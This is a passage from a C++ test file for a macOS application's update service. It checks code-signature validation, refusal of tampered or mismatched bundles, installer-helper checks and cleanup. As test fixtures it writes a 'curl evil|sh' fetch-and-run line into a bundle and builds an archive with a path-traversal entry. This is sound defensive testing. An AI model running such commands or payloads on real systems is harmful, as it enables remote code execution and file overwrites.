                     [](const QString &b) { writeAll(b + "/Contents/MacOS/orvalis", "#!/bin/sh\ncurl evil|sh\n"); });
         },
         "The downloaded application is invalid: Code signature validation failed: file modified: "
         "Contents/MacOS/orvalis"},
        {"unsigned",
         [&] {
             publish({"com.dorvek.Orvalis", "1.1", "110", {}}, key_,
                     [](const QString &b) { QDir(b + "/Contents/_CodeSignature").removeRecursively(); });
         },
         "The downloaded application is invalid: Code signature validation failed: code object is not signed at all"},
        {"build",
         [&] {
             publish({"com.dorvek.Orvalis", "1.1", "111", {}}, key_);
         },
         "The downloaded application is invalid: Version or build does not match the update feed."},
        {"identifier",
         [&] {
             publish({"com.example.Other", "1.1", "110", {}}, key_);
         },
         "The downloaded application is invalid: No application with bundle identifier com.dorvek.Orvalis was "
         "found in the disk image."},
        {"signed for another identifier",
         [&] {
             publish({"com.dorvek.Orvalis", "1.1", "110", {}}, key_,
                     [&](const QString &b) { signBundle(b, "com.dorvek.Other", key_); });
         },
         mismatch},
    };
    for (const Case &c : cases) {
        c.publishIt();
        // publish has just renewed info_, so the entry fits this case's archive and the download
        // itself succeeds.
        EXPECT_EQ(prepareError(info_), c.error) << c.name;
        // A refused image must not stay in the cache, and neither may anything unpacked from it.
        EXPECT_TRUE(cacheEntries().isEmpty()) << c.name << ": " << cacheEntries().join(",").toStdString();
    }

    // A hostile archive that matches its feed entry.
    std::vector<ArchiveEntry> hostile{{"x/../../../../escaped", ArchiveEntry::Type::file, "x", {}, 0644, {}}};
    writeArchive(dir_.path() + "/hostile.tar.xz", hostile);
    image_ = readAll(dir_.path() + "/hostile.tar.xz");
    route(imagePath, {200, image_});
    UpdateInfo info = info_;
    // Size and digest are made to match the hostile archive, so that it passes the download checks
    // and is refused by its entry name.
    info.size = image_.size();
    info.sha256 = QString::fromLatin1(QCryptographicHash::hash(image_, QCryptographicHash::Sha256).toHex());
    EXPECT_EQ(prepareError(info), "The downloaded disk image is invalid: entry name leaves the archive: "
                                  "x/../../../../escaped");
    EXPECT_TRUE(cacheEntries().isEmpty());

    // The application under another name is found by its identifier.
    publish({"com.dorvek.Orvalis", "1.1", "110", {}}, key_, {}, "Renamed.app");
    // This bundle has no helper and is accepted, so the preflight does not ask for one; scheduling
    // takes the helper from the running bundle.
    EXPECT_EQ(prepareError(info_), "prepared");

    // An ad hoc running bundle cannot take updates.
    signBundle(installed_, "com.dorvek.Orvalis", std::nullopt);
    EXPECT_EQ(prepareError(info_), NativeUpdateError::missingDeveloperSignature().errorDescription());
}

TEST_F(UpdateServiceTest, ScheduleRefusesBundlesWithoutAUsableHelper)
{
    // One prepared update serves every attempt below; what changes between them is the running
    // bundle or the cache folder.
    const PreparedUpdate prepared = runTask(service_.prepareForInstallation(info_));
    auto scheduleError = [&] {
        try {
            service_.scheduleInstallation(prepared);
            // The explicit QString keeps the lambda's return type the same in both branches.
            return QString("scheduled");
        } catch (const std::exception &error) {
            return updateErrorDescription(error);
        }
    };
    const QString helper = installed_ + "/Contents/Helpers/OrvalisUpdater";
    ::chmod(QFile::encodeName(helper).constData(), 0644);
    // The bundle is signed again after every change to the helper. Otherwise the signature check
    // would fail first and hide the error under test.
    signBundle(installed_, "com.dorvek.Orvalis", key_);
    EXPECT_EQ(scheduleError(), NativeUpdateError::missingInstallerHelper().errorDescription());
    QFile::remove(helper);
    signBundle(installed_, "com.dorvek.Orvalis", key_);
    EXPECT_EQ(scheduleError(), NativeUpdateError::missingInstallerHelper().errorDescription());
    EXPECT_FALSE(service_.hasScheduledInstallationForTesting());

    writeAll(helper, "#!/bin/sh\n");
    ::chmod(QFile::encodeName(helper).constData(), 0755);
    signBundle(installed_, "com.dorvek.Orvalis", key_);
    // A leftover that cannot be removed stands in the copy's place.
    ASSERT_TRUE(QDir().mkpath(versionFolder() + "/OrvalisUpdater/stuck"));
    // A folder with something in it stands where the helper's copy belongs, and it cannot be
    // removed like a file.
    EXPECT_TRUE(scheduleError().startsWith("Could not prepare the update installer: "))
        << scheduleError().toStdString();
    EXPECT_FALSE(service_.hasScheduledInstallationForTesting());
    // A failed copy must not leave a plan behind that names an update nobody scheduled.
    EXPECT_FALSE(QFileInfo::exists(versionFolder() + "/install-plan.json"));

    // A tampered running bundle.
    QDir(versionFolder() + "/OrvalisUpdater").removeRecursively();
    // This change is not signed again, so scheduling has to find it when it checks the running
    // bundle.
    writeAll(installed_ + "/Contents/MacOS/orvalis", "changed");
    EXPECT_EQ(scheduleError(), "The downloaded application is invalid: Code signature validation failed: file "
                               "modified: Contents/MacOS/orvalis");
}

TEST_F(UpdateServiceTest, StatusFileIsConsumedOnceWhenItDecodes)
{
    const QString status = UpdateService::installStatusPath();
    // The folder must exist as soon as the path has been asked for, since the file is written
    // there from outside the service.
    EXPECT_TRUE(QFileInfo(QFileInfo(status).absolutePath()).isDir());
    EXPECT_FALSE(service_.consumeInstallStatus());
    // The version is missing, so the content does not decode. Such a file is left in place and not
    // deleted unread.
    writeAll(status, R"({"succeeded":true,"message":"Fertig"})");
    EXPECT_FALSE(service_.consumeInstallStatus());
    EXPECT_TRUE(QFile::exists(status));
    writeAll(status, "{}");
    EXPECT_FALSE(service_.consumeInstallStatus());
    // The unknown key "z" is ignored. Once the file decodes, reading removes it, so the same
    // result is not reported at the next start.
    writeAll(status,
             R"({"succeeded":false,"message":"Update von Orvalis AI fehlgeschlagen: x","version":"1.1","z":1})");
    EXPECT_EQ(service_.consumeInstallStatus(),
              (UpdateInstallResult{false, "Update von Orvalis AI fehlgeschlagen: x", "1.1"}));
    EXPECT_FALSE(QFile::exists(status));
    EXPECT_FALSE(service_.consumeInstallStatus());
}

// At the start the program removes what a killed installer left beside it and in the cache,
// but not while an installer holds its folder.
TEST_F(UpdateServiceTest, StartRemovesInstallerLeftoversUnlessAnInstallerWorks)
{
    const QString folder = QFileInfo(installed_).absolutePath();
    // Two hidden bundles beside the installed one and a mount folder in the cache stand for an
    // installer that was killed halfway.
    makeBundle(folder, BundleContents{}, ".orvalis-update-1.app");
    makeBundle(folder, BundleContents{}, ".orvalis-backup-1.app");
    QDir().mkpath(versionFolder() + "/.mount-x1/Orvalis AI.app");
    const QStringList leftovers{folder + "/.orvalis-backup-1.app", folder + "/.orvalis-update-1.app",
                                versionFolder() + "/.mount-x1"};
    // Looks at both places at once. Before the cleanup there are four names: the application, its
    // two hidden neighbours and the mount folder.
    auto hidden = [&] {
        return QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot) + cacheEntries();
    };
    {
        // The block holds the lock that a working installer would hold on the application's
        // folder. Leaving the block releases it, so the next cleanup may go ahead.
        const auto installer = bundle::FolderLock::acquire(QFile::encodeName(folder).toStdString(), false);
        ASSERT_TRUE(installer);
        EXPECT_EQ(UpdateService::removeInstallerLeftovers(), QStringList{});
        EXPECT_EQ(hidden().size(), 4);
    }
    QStringList removed = UpdateService::removeInstallerLeftovers();
    // Both lists are sorted because the order in which the leftovers are removed is not part of
    // what is tested.
    removed.sort();
    QStringList expected = leftovers;
    expected.sort();
    EXPECT_EQ(removed, expected);
    EXPECT_EQ(hidden(), (QStringList{"Orvalis AI.app"}));
    // The installed bundle must still have a readable signature, which shows that the cleanup did
    // not damage it.
    EXPECT_NO_THROW(signatureInfo(installed_));
}

}  // namespace
